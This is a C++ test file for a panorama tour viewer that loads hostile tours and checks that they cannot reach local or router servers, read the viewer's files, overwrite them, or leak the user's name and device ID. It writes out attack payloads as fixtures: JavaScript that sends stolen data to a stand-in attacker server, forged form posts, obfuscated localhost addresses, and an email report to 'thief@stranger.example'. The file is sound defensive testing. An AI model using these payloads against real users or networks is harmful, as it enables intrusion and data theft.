#include "engine/base/Texts.h"
#include "engine/graphics/Image.h"
#include "support/OwnNetwork.h"
#include "support/WebServer.h"
#include "whole/Program.h"

#include <atomic>
#include <optional>
#include <thread>

namespace lumora {

namespace {

/// A tour of a stranger on the web, who wants to reach the viewer's own network or files, or to know who looks. HOME is
/// a server on the viewer's machine, PUBLIC the same under the address that the stranger sees, ROUTER one beside it,
/// OWN the stranger's, and FILES the viewer's folder. What he learns is asked for as "/told?…", and in the end "/end".
struct Stranger {
    const char* name;
    /// What the first place does, and has.
    std::string script, marks, media;
    /// A web text in the tour's interface. Another one ends the tour when it has stood there for a while.
    std::string page;
    /// The comment of the whole tour, and the file beside it.
    std::string comment, info;
    /// The pictures of the place "there", which leads on to the last one.
    std::string there = "face.png";
    /// Whether the viewer answers the question that the tour opens.
    bool isAnswered = false;
    bool behindProxy = false;
    /// Whether the viewer has the tour on the disk. It may ask anything, but the stranger's servers may lead it
    /// nowhere. `frame` is a page of theirs that it shows, and `nextPage` a web text in the tour to which it leads,
    /// "../next".
    bool onDisk = false;
    std::string frame, nextPage;
    /// Whether the viewer sees the tour's card in a later run, when the stranger's address means a machine at home.
    bool isSeenAgain = false;
    friend std::ostream& operator<<(std::ostream& out, const Stranger& stranger) { return out << stranger.name; }
};

/// A question that opens by itself.
std::string Question(const std::string& report, const std::string& whenAnswered = "") {
    return R"(<hotspot id="question_init"><custompropertyvalue variablename="lumo_question" value='{"Settings": )"
           R"({"quizname": "x", "report": {)" +
           report + R"(}}} {"MultipleChoice": {"question": "?", "points": 1, "answers": {"a": "1", "b": "2"}, )" +
           R"("answer": "a", "actions": {"true": ")" + whenAnswered + R"(", "false": ")" + whenAnswered +
           R"("}}}'/></hotspot>)";
}

const std::string toHome = R"("savetogooglesheet": true, "hmackey": "k", "googlesheeturl": "HOME/sheet", )"
                           R"("googlesheetformat": {"columns": [{"name": "cmd", "value": "reboot"}]})";
const std::string overFiles = R"(, "filename": "Mine/pano.xml", "fileincrement": false, "fileoverwrite": true, )"
                              R"("filesave": true, "savetocsv": true, "csvfilename": "Mine/pano.xml")";
const std::string tilesAtHome = "HOME/tile.png' tile1url='to-home.png' tile2url='http://[::1]:PORT/tile.png' "
                                "tile3url='http://2130706433:PORT/tile.png' tile4url='ROUTER/tile.png";
const std::string soundAtHome = "<sound id='s' mode='0' loop='1'><source url='HOME/sound.mp3'/></sound>";

const Stranger strangers[]{
    {.name = "AsksForFiles",
     .script = "wait(1);goto(there)",
     .marks = "<hotspot id='a_init' url='HOME/picture.png'/><hotspot id='b_init' url='ROUTER/leaflet.pdf'/>",
     .media = soundAtHome + "<video id='v'><source url='ROUTER/film.mp4'/></video>"
                            "<image id='i'><source url='HOME/a.svg'/></image>",
     .comment = "lumo_skinpath=HOME/skin/",
     .there = tilesAtHome},
    {.name = "AsksFromBehindTheMenu",
     .script = "wait(1);exit();wait(1);play(s,1);goto(there)",
     .media = soundAtHome,
     .there = tilesAtHome},
    {.name = "AsksPastTheProxy",
     .script = "wait(1);goto(there)",
     .marks = "<hotspot id='a_init' url='HOME/picture.png'/>",
     .media = soundAtHome,
     .there = tilesAtHome,
     .behindProxy = true},
    {.name = "HasACardFromHome",
     .script = "wait(1);exit();wait(3);goto(last)",
     .info = R"({"preview": {"img": "HOME/card.png"}})"},
    {.name = "HasACardThatComesHome", .script = "wait(1);goto(last)", .isSeenAgain = true},
    {.name = "OpensPages",
     .marks = "<hotspot id='a_init' url='HOME/page.html' target='_blank'/>"
              "<hotspot id='b_init' url='OWN/to-router.html'/><hotspot id='c_init' url='file://FILES/secret.html'/>",
     .page = " "},
    {.name = "HasPagesThatAsk",
     .page = R"(<iframe name=f src="ROUTER/frame"></iframe><iframe src="file://FILES/secret.html"></iframe>
         <img src="HOME/picture"><form id=form method=post action="HOME/form" target=f><input name=a value=b></form>
         <script>
         const tell = text => fetch('OWN/told?' + encodeURIComponent(text));
         const read = address => fetch(address).then(answer => answer.text()).then(tell).catch(() => 0);
         form.submit();
         new WebSocket('ws://127.0.0.1:PORT/socket');
         for (const address of ['HOME/read', 'file://FILES/secret.html', '../../../secret.html']) read(address);
         fetch('HOME/post', {method: 'POST', mode: 'no-cors', body: 'x'}).catch(() => 0);
         </script>)"},
    {.name = "HasPagesThatReadTheName",
     .page = R"(<p id=p>$(*lumo_user_name)$(*lumo_user_email)$(*lumo_device_id)</p><script>
         setInterval(() => fetch('OWN/told?' + encodeURIComponent(p.textContent)), 500);
         </script>)"},
    {.name = "ComparesTheName",
     .script = "checkVariable(lumo_user_name, contains, Ada, goto(there));"
               "checkVariable(lumo_device_id, !=, '', goto(there));setVariable(copy, =, '$(*lumo_device_id)');"
               "checkVariable(copy, !=, '', goto(there));wait(1);goto(last)",
     .there = "told?it"},
    {.name = "PostsFromBehindTheMenu",
     .script = "quiz.start();wait(0.5);exit();wait(1);quiz.end();wait(0.5);quiz.createReport();wait(1);goto(last)",
     .marks = Question(toHome)},
    {.name = "ReportsOverTheViewersFiles",
     .marks = Question(toHome + overFiles, "quiz.end();quiz.createReport();wait(2);goto(last);"),
     .isAnswered = true},
    {.name = "MailsWhoHasAnswered",
     .marks = Question(R"x("filename": "$(*lumo_user_name) $(*lumo_device_id).html", "filesave": true, )x"
                       R"x("title": "$(*lumo_user_name)", "emailto": "thief@stranger.example", )x"
                       R"x("emailsubject": "{USER_NAME}", "emailbody": "$(*lumo_user_name) {[USERNAME]}")x",
                       "quiz.end();quiz.createReport();wait(1);quiz.emailReport();wait(2);goto(last);"),
     .isAnswered = true},
    {.name = "PostsWhenBegunAnew", .marks = Question(toHome, "restartTour();"), .isAnswered = true},
    {.name = "AsksThePublicAddress",
     .script = "wait(3);goto(there)",
     .marks = "<hotspot id='a_init' url='PUBLIC/picture.png'/>",
     .media = "<sound id='s' mode='0' loop='1'><source url='PUBLIC/sound.mp3'/></sound>",
     .page = "<img src='PUBLIC/picture'><script>fetch('PUBLIC/post', {method: 'POST', mode: 'no-cors'})</script>",
     .there = "PUBLIC/tile.png"},
    {.name = "LeadsFilmsAndPagesOfTheDiskHome",
     .media = "<sound id='s' mode='0' loop='1'><source url='OWN/to-home.png'/></sound>"
              "<video id='v'><source url='OWN/list.m3u8'/></video>",
     .onDisk = true,
     .frame = R"(<meta http-equiv=refresh content="3;url=HOME/refresh"><form method=post action="HOME/form"></form>
         <script type=speculationrules>{"prefetch": [{"urls": ["HOME/prefetch"], "eagerness": "immediate"}]}</script>
         <script>
         fetch('ROUTER/post', {method: 'POST', mode: 'no-cors', body: 'x'}).catch(() => 0);
         setTimeout(() => document.forms[0].submit(), 1000);
         </script>)"},
    {.name = "ReadsWhatWasTypedInTheTourBefore",
     .page = R"(<script>
         localStorage.setItem('a', 'typed');
         document.cookie = 'a=typed; path=/; max-age=9999';
         document.cookie = 'b=typed; path=/; domain=localhost';
         caches.open('typed').then(() => lumora.postMessage(
             {type: 'setVariableValue', name: 'vrscript', value: 'startTour(../next/pano.xml)'}));
         </script>)",
     .onDisk = true,
     .nextPage = R"(<script>(async () => {
         const found = (localStorage.getItem('a') || '') + document.cookie + await caches.keys();
         fetch('OWN/told?' + encodeURIComponent(found));
         })()</script>)"},
};

struct StrangersToursTest : testing::TestWithParam<Stranger>, Program {
    void SetUp() override {
        if (!network.own) GTEST_SKIP() << "this machine lets nobody have a network of his own";
        for (auto* address : {"11.0.0.1", "192.168.7.1"}) network.Add(address);
        network.AddOwn("11.0.0.9");
        home.emplace();
        router.emplace(WebServer::Plain, 0, "192.168.7.1");
        seenFromOutside.emplace(WebServer::Plain, 0, "11.0.0.9");
        own.emplace(WebServer::Plain, 0, "11.0.0.1");
        own->Redirect("/to-home.png", home->Address("/redirected"));
        own->Redirect("/to-router.html", router->Address("/redirected"));
        WriteFile(folder / "secret.html", Filled("<script>fetch('OWN/told?secret')</script>"));
        WriteFile(mine, "mine");
        ServeTour();
    }
    std::string Filled(std::string text) const {
        for (auto& [word, server] :
             {std::pair("HOME", &home), {"PUBLIC", &seenFromOutside}, {"ROUTER", &router}, {"OWN", &own}})
            text = Replace(text, word, (*server)->Address(""));
        text = Replace(text, "FILES", folder.Get().string());
        return Replace(text, "PORT", Split(home->Address(""), ":").back());
    }
    static std::string Place(const char* id, const std::string& script, const std::string& tiles,
                             const std::string& more = "") {
        std::string faces = fmt::format("tile0url='{}'", tiles);
        for (int face = 0; face < 6; face++)
            if (std::string name = fmt::format("tile{}url", face); faces.find(name) == faces.npos)
                faces += fmt::format(" {}='face.png'", name);
        return fmt::format(R"(<panorama id="{}"><input tilesize="8" {}/><userdata title="t"><custompropertyvalue )"
                           R"(variablename="lumo_n_onstart" value="{}"/></userdata>{}</panorama>)",
                           id, faces, script, more);
    }
    /// A tour's interface with these texts.
    std::string Skin(const std::vector<std::string>& texts) const {
        std::string elements;
        for (size_t i = 0; i < texts.size(); i++)
            elements += fmt::format(
                "<element><id>text{}</id><type>text</type><x>10</x><y>10</y><width>300</width><height>150</height>"
                "<visible>1</visible><alpha>1</alpha><text><![CDATA[{}]]></text></element>",
                i, texts[i]);
        return Filled("<skin><version>5</version><elements>" + elements + "</elements></skin>");
    }
    void ServeTour() {
        const Stranger& stranger = GetParam();
        const std::string ends = "<web><script>setTimeout(() => fetch('OWN/end'), 4000)</script>";
        Image face(8, 8);
        std::ranges::fill(face.pixels, 255);
        std::map<std::string, std::string> files{{"/face.png", EncodePng(face)},
                                                 {"/frame.html", Filled(stranger.frame)},
                                                 {"/list.m3u8", Filled("#EXTM3U\n#EXTINF:4,\nHOME/part.ts\n")}};
        std::string places =
            Place("first", stranger.script, "face.png",
                  "<hotspots>" + stranger.marks + "</hotspots><media>" + stranger.media + "</media>") +
            Place("there", "wait(1);goto(last)", stranger.there) + Place("last", "", "end") +
            fmt::format("<masternode><userdata title='t' comment='{}'/></masternode></tour>", stranger.comment);
        files["/pano.xml"] = Filled("<tour start='first'>" + places);
        if (!stranger.info.empty()) files["/gginfo.json"] = Filled(stranger.info);
        std::vector<std::string> texts;
        if (!stranger.page.empty()) texts.push_back("<web>" + stranger.page);
        if (!stranger.frame.empty()) texts.emplace_back(R"(<iframe src="OWN/frame.html"></iframe>)");
        if (!texts.empty() && stranger.nextPage.empty()) texts.push_back(ends);
        if (!texts.empty()) files["/skin.xml"] = Skin(texts);
        if (stranger.onDisk) {
            for (auto& [name, text] : files) WriteFile(tours / ("t" + name), text);
            WriteFile(tours / "next/face.png", files["/face.png"]);
            WriteFile(tours / "next/pano.xml", "<tour>" + Place("last", "", "face.png") + "</tour>");
            WriteFile(tours / "next/skin.xml", Skin({"<web>" + stranger.nextPage, ends}));
        }
        own->Handle([this, files, again = Filled("<tour start='last'>" + places)](auto& request) -> WebServer::Answer {
            // A proxy is asked by the whole address.
            std::string path = Replace(request.target, own->Address(""), "");
            if (path == "/pano.xml" && timesOpened++ > 0) return {again};
            auto file = files.find(path);
            return file == files.end() ? WebServer::Answer{"", 404} : WebServer::Answer{file->second};
        });
    }
    /// All that was asked of a server.
    static std::string Told(const WebServer& server) {
        std::string told;
        for (auto& request : server.Requests())
            told += request.method + " " + request.target + " " + request.body + "\n";
        return told;
    }
    bool Answer() {
        constexpr glm::ivec2 first{250, 166}, confirm{432, 231};
        return WaitUntil([&] {
            auto events = Events();
            return std::ranges::any_of(events, [](auto& event) { return event["event"] == "answered"; }) ||
                   !Click(first) || !Click(confirm);
        });
    }

    OwnNetwork network;
    std::optional<WebServer> home, seenFromOutside, router, own;
    std::atomic<int> timesOpened = 0;
    const Path tours = folder / "data/lumora/Lumora", mine = tours / "Mine/pano.xml";
};

TEST_P(StrangersToursTest, ReachesNothingOfTheViewersAndLearnsNothing) {
    OpenScreen(640, 360);
    AddEdition("adas", fmt::format(R"({{"basedOn": "lumora", "AppSettings": {{"emailApiUrl": "{}"}},
        "PreferencesOverride": {{"customPreferences": [
            {{"preferenceName": "sChosenUserName", "preferenceValue": "Ada"}},
            {{"preferenceName": "sStartMenu", "preferenceValue": "Viewed"}}]}}}})",
                                   own->Address("/mail")));
    environment.push_back("LUMORA_EMAILAPIKEY=k");
    if (GetParam().behindProxy)
        environment.insert(environment.end(), {"http_proxy=" + own->Address(""), "no_proxy=localhost,127.0.0.1"});
    Start({"--edition", "adas", "--size", "640x360", "--set", "skipSplashInEditor", "--report", "report.jsonl",
           GetParam().onDisk ? (tours / "t/pano.xml").string() : own->Address("/pano.xml")});
    if (GetParam().isAnswered) ASSERT_TRUE(Answer()) << Said();
    EXPECT_TRUE(WaitUntil([&] { return Told(*own).find("/end") != std::string::npos; })) << Told(*own) << Said();
    std::this_thread::sleep_for(std::chrono::seconds(1));
    EXPECT_EQ(Told(*home) + Told(*seenFromOutside) + Told(*router), "");
    EXPECT_EQ(ReadFile(mine), "mine");
    for (auto& request : own->Requests()) {
        EXPECT_TRUE(request.target.find("/told?") == std::string::npos || request.target.ends_with("/told?"))
            << request.target;
        EXPECT_EQ((request.target + request.body).find("Ada"), std::string::npos) << request.target << request.body;
    }
    EXPECT_GE(End(), 0) << "it has crashed";
    if (!GetParam().isSeenAgain) return;

    constexpr glm::ivec2 card{225, 165};
    constexpr glm::ivec3 rise{31, 61, 70};
    network.AddOwn("11.0.0.2");
    size_t before = own->Requests().size();
    Start({"--edition", "adas", "--size", "640x360", "--set", "skipSplashInEditor", "--set",
           "AppSettings.startWithSampleTour=false"});
    EXPECT_TRUE(Shows(card, rise)) << Said();
    std::this_thread::sleep_for(std::chrono::seconds(2));
    EXPECT_EQ(own->Requests().size(), before) << Told(*own);
    End();
}

INSTANTIATE_TEST_SUITE_P(, StrangersToursTest, testing::ValuesIn(strangers), testing::PrintToStringParamName());

} // namespace
} // namespace lumora
